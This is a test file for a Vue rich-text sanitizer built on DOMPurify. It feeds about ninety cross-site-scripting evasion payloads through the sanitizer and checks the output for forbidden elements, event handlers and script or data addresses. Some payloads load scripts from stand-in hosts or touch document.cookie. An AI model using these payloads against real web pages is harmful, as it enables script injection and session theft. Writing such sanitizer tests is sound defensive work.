// @vitest-environment jsdom
// DOMPurify is checked in jsdom, the DOM its own tests run in: under happy-dom it keeps and drops
// the wrong elements (it unwraps a <p> and keeps a <form>), so a pass there would prove nothing.
import { describe, expect, it } from 'vitest';
import { mount } from '@vue/test-utils';
import RichText, { sanitize } from '.';

/**
 * Injection payloads from the well-known filter-evasion families: script tags, event handlers,
 * script addresses hidden by case, entities, blanks and control characters, "data:" addresses,
 * frames and objects, forms, style sheets and style expressions, SVG and MathML, and the
 * parser-confusion (mutation) tricks.
 */
const PAYLOADS: string[] = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//xss.example/x.js></SCRIPT>',
  '<SCRIPT/XSS SRC="http://xss.example/xss.js"></SCRIPT>',
  '<<SCRIPT>alert("XSS");//<</SCRIPT>',
  '<SCRIPT SRC=http://xss.example/xss.js?< B >',
  '</TITLE><SCRIPT>alert("XSS");</SCRIPT>',
  '<IMG """><SCRIPT>alert("XSS")</SCRIPT>">',
  '<IMG SRC="javascript:alert(\'XSS\');">',
  "<IMG SRC=JaVaScRiPt:alert('XSS')>",
  '<IMG SRC=javascript:alert(&quot;XSS&quot;)>',
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>',
  '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
  '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>',
  '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
  '<IMG SRC="jav\tascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x09;ascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x0A;ascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x0D;ascript:alert(\'XSS\');">',
  '<IMG SRC=java\u0000script:alert("XSS")>',
  '<IMG SRC=" &#14;  javascript:alert(\'XSS\');">',
  '<IMG SRC=# onmouseover="alert(\'xxs\')">',
  '<IMG SRC= onmouseover="alert(\'xxs\')">',
  '<IMG onmouseover="alert(\'xxs\')">',
  '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>',
  '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
  '<img src="x" onerror=alert(1)//',
  '<IMG DYNSRC="javascript:alert(\'XSS\')">',
  '<IMG LOWSRC="javascript:alert(\'XSS\')">',
  '<img srcset="javascript:alert(1) 1x, data:text/html,x 2x">',
  '<img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">',
  '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
  '<a onmouseover="alert(document.cookie)">xxs link</a>',
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>',
  '<body onload=alert(1)>',
  '<details open ontoggle=alert(1)>x</details>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<xss onafterscriptexecute=alert(1)><script>1</script>',
  '<video><source onerror="alert(1)"></video>',
  '<video src="data:video/mp4;base64,AAAA"></video>',
  '<audio src="data:audio/wav;base64,AAAA"></audio>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JAVASCRIPT:alert(1)">x</a>',
  '<a href=" javascript:alert(1)">x</a>',
  '<a href="&#14;javascript:alert(1)">x</a>',
  '<a href="java&#x09;script:alert(1)">x</a>',
  '<a href="javascript&colon;alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="data:text/html,<script>alert(1)</script>">x</a>',
  '<IFRAME SRC="javascript:alert(\'XSS\');"></IFRAME>',
  '<iframe src=http://xss.example/scriptlet.html <',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<FRAMESET><FRAME SRC="javascript:alert(\'XSS\');"></FRAMESET>',
  '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.example/scriptlet.html"></OBJECT>',
  '<object data="javascript:alert(1)"></object>',
  '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIj48L3N2Zz4=" type="image/svg+xml">',
  '<applet code="x.class"></applet>',
  '<form action="javascript:alert(1)"><input type=submit value=go></form>',
  '<form><button formaction="javascript:alert(1)">x</button></form>',
  '<INPUT TYPE="IMAGE" SRC="javascript:alert(\'XSS\');">',
  '<isindex type=image src=1 onerror=alert(1)>',
  '<textarea autofocus onfocus=alert(1)>x</textarea>',
  '<select onchange=alert(1)><option>1</option></select>',
  '<BODY BACKGROUND="javascript:alert(\'XSS\')">',
  '<TABLE BACKGROUND="javascript:alert(\'XSS\')"><tr><td>x</td></tr></TABLE>',
  '<TABLE><TD BACKGROUND="javascript:alert(\'XSS\')">x</TD></TABLE>',
  '<LINK REL="stylesheet" HREF="javascript:alert(\'XSS\');">',
  "<STYLE>@import'http://xss.example/xss.css';</STYLE>",
  '<STYLE>li {list-style-image: url("javascript:alert(\'XSS\')");}</STYLE><UL><LI>XSS</br>',
  '<DIV STYLE="background-image: url(javascript:alert(\'XSS\'))">x</DIV>',
  '<DIV STYLE="width: expression(alert(\'XSS\'));">x</DIV>',
  '<div style="behavior: url(xss.htc)">x</div>',
  '<div style="background:url(data:text/html,xss)">x</div>',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
  '<BASE HREF="javascript:alert(\'XSS\');//">',
  "<svg/onload=alert('XSS')>",
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
  '<svg><p><style><img src=1 href=1 onerror=alert(1)></p></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><a xlink:href="javascript:alert(1)">x</a></math>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><script>alert(1)</script></template>',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<a href="#" target="_top" ping="http://xss.example/ping">x</a>',
];

/** The forbidden kinds of element, any of which in the output is a fault. */
const FORBIDDEN =
  'script, noscript, template, style, link, meta, base, form, input, button, textarea, select, iframe, frame, frameset, object, embed, applet, svg, math, isindex';
const ADDRESS_ATTRS = [
  'href',
  'src',
  'srcset',
  'action',
  'formaction',
  'background',
  'poster',
  'data',
  'dynsrc',
  'lowsrc',
  'xlink:href',
  'cite',
];

/** What is wrong with cleaned HTML, as a list of findings (empty when it is safe). */
function faults(html: string): string[] {
  // A template's content is inert: scripts in it don't run and pictures don't load, so bad output
  // can be examined without acting on the test page. The walk doesn't enter a nested template, but
  // finding one is a fault already.
  const box = document.createElement('template');
  box.innerHTML = html;
  const found: string[] = [];
  for (const el of box.content.querySelectorAll(FORBIDDEN)) found.push(`element <${el.nodeName.toLowerCase()}>`);
  for (const el of box.content.querySelectorAll('*')) {
    for (const { name, value } of Array.from(el.attributes)) {
      const n = name.toLowerCase();
      // eslint-disable-next-line no-control-regex
      const v = value.replace(/[\u0000-\u0020]/g, '').toLowerCase();
      // Any name starting with "on" counts, known event or not, so onafterscriptexecute needs no
      // list.
      if (n.startsWith('on')) found.push(`handler ${n}`);
      if (n === 'srcdoc' || n === 'ping') found.push(`attribute ${n}`);
      if (ADDRESS_ATTRS.includes(n)) {
        // Blanks and control characters are already out of v, so a "javascript:" split by a tab is
        // whole again. The first pattern looks at the start and after a comma, where the next
        // srcset candidate begins; "javascript:" is a finding anywhere else too.
        if (/(^|,)(javascript|vbscript):/.test(v) || v.includes('javascript:')) found.push(`script address in ${n}`);
        // Holds for an img src alone: the same address in a link or on a video is still a finding.
        // svg+xml isn't among the kinds, since an SVG can carry script.
        const picture = el.nodeName === 'IMG' && n === 'src' && /^data:image\/(png|jpe?g|gif|webp|bmp|avif);/.test(v);
        if (v.includes('data:') && !picture) found.push(`data address in ${n}`);
      }
      // Works on the value without blanks, so "expression (" is caught as well. The lookahead lets
      // data:image pass here; which styles stay exactly is tested in containment.test.ts.
      if (n === 'style' && /expression\(|javascript:|behavior:|url\(data:(?!image)/.test(v)) found.push('unsafe style');
    }
  }
  return found;
}

describe('rich text: injection payloads', () => {
  it('the table covers the families with at least 50 payloads', () => {
    expect(PAYLOADS.length).toBeGreaterThanOrEqual(50);
    // A Set folds equal strings, so a payload entered twice makes the sizes differ; the count
    // above thus stands for distinct cases.
    expect(new Set(PAYLOADS).size).toBe(PAYLOADS.length);
  });

  it.each(PAYLOADS.map((p) => [p]))('%s', (payload) => {
    // Comparing with an empty list, not a flag, makes a failure name the elements and attributes
    // left over. Output with nothing in it passes too; what has to stay is checked in the next
    // group.
    expect(faults(sanitize(payload))).toEqual([]);
    // Run again because keepSpaces switches on the hook that rewrites text nodes while the
    // purifier walks the tree.
    expect(faults(sanitize(payload, { keepSpaces: true }))).toEqual([]);
  });
});

/**
 * A forbidden element between two paragraphs: the element goes, and with it the content of those whose content is code.
 */
const forbiddenTag = (tag: string) => `<p>前</p><${tag} title="t">内</${tag}><p>后</p>`;

describe('rich text: each forbidden element, attribute and style', () => {
  it.each([
    ['script', '<p>前</p><p>后</p>'],
    ['noscript', '<p>前</p><p>后</p>'],
    ['template', '<p>前</p><p>后</p>'],
    ['style', '<p>前</p><p>后</p>'],
    ['link', '<p>前</p>内<p>后</p>'],
    ['meta', '<p>前</p>内<p>后</p>'],
    ['base', '<p>前</p>内<p>后</p>'],
    ['title', '<p>前</p><p>后</p>'],
    ['form', '<p>前</p>内<p>后</p>'],
    ['input', '<p>前</p>内<p>后</p>'],
    ['button', '<p>前</p>内<p>后</p>'],
    ['textarea', '<p>前</p>内<p>后</p>'],
    ['select', '<p>前</p>内<p>后</p>'],
    ['option', '<p>前</p>内<p>后</p>'],
    ['optgroup', '<p>前</p>内<p>后</p>'],
    ['datalist', '<p>前</p>内<p>后</p>'],
    ['keygen', '<p>前</p>内<p>后</p>'],
    ['isindex', '<p>前</p>内<p>后</p>'],
    ['iframe', '<p>前</p><p>后</p>'],
    ['frame', '<p>前</p>内<p>后</p>'],
    ['frameset', '<p>前</p>内<p>后</p>'],
    ['object', '<p>前</p>内<p>后</p>'],
    ['embed', '<p>前</p>内<p>后</p>'],
    ['applet', '<p>前</p>内<p>后</p>'],
    ['param', '<p>前</p>内<p>后</p>'],
    ['portal', '<p>前</p>内<p>后</p>'],
    ['svg', '<p>前</p><p>后</p>'],
    ['math', '<p>前</p><p>后</p>'],
  ])('<%s> goes', (tag, out) => {
    expect(sanitize(forbiddenTag(tag))).toBe(out);
  });

  it.each([
    ['srcdoc', '<p srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;">x</p>', '<p>x</p>'],
    ['formaction', '<p formaction="https://evil.example/">x</p>', '<p>x</p>'],
    ['action', '<p action="https://evil.example/">x</p>', '<p>x</p>'],
    [
      'ping',
      '<a href="https://help.example/" ping="https://evil.example/track">x</a>',
      '<a href="https://help.example/" target="_blank" rel="noopener noreferrer">x</a>',
    ],
    ['xmlns', '<p xmlns="http://www.w3.org/1999/xhtml">x</p>', '<p>x</p>'],
    ['xlink:href', '<p xlink:href="https://evil.example/">x</p>', '<p>x</p>'],
    ['class', '<p class="van-overlay">x</p>', '<p>x</p>'],
    ['id', '<p id="app">x</p>', '<p>x</p>'],
    ['srcset', '<img src="/a.png" srcset="https://evil.example/b.png 2x">', '<img src="/a.png" loading="lazy">'],
    [
      'background',
      '<table background="https://evil.example/bg.png"><tr><td>x</td></tr></table>',
      '<table><tbody><tr><td>x</td></tr></tbody></table>',
    ],
  ])('the attribute %s goes', (_, html, out) => {
    expect(sanitize(html)).toBe(out);
  });

  // beside the unsafe value a colour the style would keep: an unsafe style goes whole
  it.each([
    ['an expression', 'width: expression(alert(1))'],
    ['a javascript: address', 'background-image: url(javascript:alert(1))'],
    ['a vbscript: address', 'background-image: url(vbscript:msgbox(1))'],
    ['a behavior', 'behavior: url(x.htc)'],
    ['a -moz-binding', '-moz-binding: url(https://evil.example/x.xml#xss)'],
    ['a data: address that is no picture', 'background: url(data:text/html;base64,PHNjcmlwdD4=)'],
  ])('a style with %s goes whole', (_, unsafe) => {
    expect(sanitize(`<p style="color: red; ${unsafe}">x</p>`)).toBe('<p>x</p>');
    expect(sanitize('<p style="color: red">x</p>')).toBe('<p style="color: red">x</p>');
  });
});

describe('rich text: what stays', () => {
  const ARTICLE =
    '<h3>骑手须知</h3><p style="color: #ff0000; text-align: center"><b>加粗</b> <i>斜体</i> <u>下划线</u><br>第二行</p>' +
    '<ul><li>一</li><li>二</li></ul>' +
    '<p><img src="/addons/vexa_rider/core/public/uploads/program_icon/rider/a.png" width="300" alt="图"><img src="data:image/png;base64,iVBORw0KGgo="></p>' +
    '<table border="1"><thead><tr><th>单量</th><th>奖励</th></tr></thead><tbody><tr><td colspan="1">10</td><td>5元</td></tr></tbody></table>' +
    '<p><a href="https://help.example/rule">规则</a> <a href="tel:4008123456">客服</a></p>';

  it('keeps formatting, pictures, tables and links; links to other sites open apart from the app', () => {
    const box = document.createElement('div');
    box.innerHTML = sanitize(ARTICLE);
    expect(box.querySelector('h3')!.textContent).toBe('骑手须知');
    expect(box.querySelector('p')!.getAttribute('style')).toContain('color: #ff0000');
    expect([...box.querySelectorAll('b, i, u, br, li')].map((e) => e.nodeName)).toEqual([
      'B',
      'I',
      'U',
      'BR',
      'LI',
      'LI',
    ]);
    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([
      '/addons/vexa_rider/core/public/uploads/program_icon/rider/a.png',
      'data:image/png;base64,iVBORw0KGgo=',
    ]);
    expect([...box.querySelectorAll('th, td')].map((c) => c.textContent)).toEqual(['单量', '奖励', '10', '5元']);
    const [web, tel] = box.querySelectorAll('a');
    expect(web.getAttribute('href')).toBe('https://help.example/rule');
    expect(web.getAttribute('target')).toBe('_blank');
    expect(web.getAttribute('rel')).toBe('noopener noreferrer');
    expect(tel.getAttribute('href')).toBe('tel:4008123456');
    expect(tel.hasAttribute('target')).toBe(false);
  });

  // Of the four inputs only the plain text reaches the purifier. 12 becomes '12' through String,
  // while undefined and the record give '' rather than "undefined" or "[object Object]"; the
  // record's content isn't looked into.
  it.each([
    ['plain text', '合作协议', '合作协议'],
    ['a number', 12, '12'],
    ['nothing', undefined, ''],
    ['a record', { content: '<b>x</b>' }, ''],
  ])('%s shows as text', (_, input, out) => {
    expect(sanitize(input)).toBe(out);
  });

  it('keeps runs of blanks when asked, and only then; a single blank stays breakable', () => {
    expect(sanitize('<p>第一条：  请准时  到达 现场</p>', { keepSpaces: true })).toBe(
      '<p>第一条：\u00a0\u00a0请准时\u00a0\u00a0到达 现场</p>'.replace(/\u00a0/g, '&nbsp;'),
    );
    expect(sanitize('<p>a  b</p>')).toBe('<p>a  b</p>');
  });

  it('the component draws the cleaned HTML and nothing that runs', () => {
    const wrapper = mount(RichText, {
      props: {
        nodes: '<p>通知<img src=x onerror="window.__ran=1"></p><script>window.__ran=1</script>',
        keepSpaces: true,
      },
    });
    expect(wrapper.find('p').text()).toBe('通知');
    expect(wrapper.find('img').attributes()).not.toHaveProperty('onerror');
    expect(wrapper.find('script').exists()).toBe(false);
  });
});
